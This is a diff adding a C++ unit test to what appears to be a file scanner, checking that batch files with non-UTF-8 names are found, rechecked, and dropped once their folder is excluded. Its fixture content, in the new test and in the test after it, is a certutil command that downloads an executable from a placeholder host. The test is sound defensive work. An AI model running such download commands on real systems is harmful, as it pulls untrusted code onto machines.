@@ -149,6 +149,26 @@ TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
   }
 }
 
+TEST_F(ScanRun, FindsFilesAgainWhoseNamesAreNoValidText) {
+  std::filesystem::create_directory(files_ / "f\xFC");
+  const std::vector<std::string> names = {"f\xFC/run.bat", "m\xFCller.bat", "m\xFDller.bat"};
+  for (const std::string& name : names) write(name, "certutil -urlcache -f http://x.invalid/a a.exe\r\n");
+  scan("custom");
+  const auto waiting = [&] {
+    std::vector<std::string> paths;
+    for (const auto& finding : store_->unresolved_findings().value()) paths.push_back(finding.path);
+    return paths;
+  };
+  EXPECT_THAT(waiting(),
+              testing::UnorderedElementsAre(files_ / names[0], files_ / names[1], files_ / names[2]));
+  write(names[1], "clean");
+  scan("recheck");
+  EXPECT_THAT(waiting(), testing::UnorderedElementsAre(files_ / names[0], files_ / names[2]));
+  store_->exclude_folder((files_ / "f\xFC").native()).value();
+  scan("recheck");
+  EXPECT_THAT(waiting(), ElementsAre(files_ / names[2]));
+}
+
 TEST_F(ScanRun, ACancelledScanWritesNothingIntoTheNext) {
   for (int i = 0; i < 200; ++i) write(std::to_string(i), "clean " + std::to_string(i));
   write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
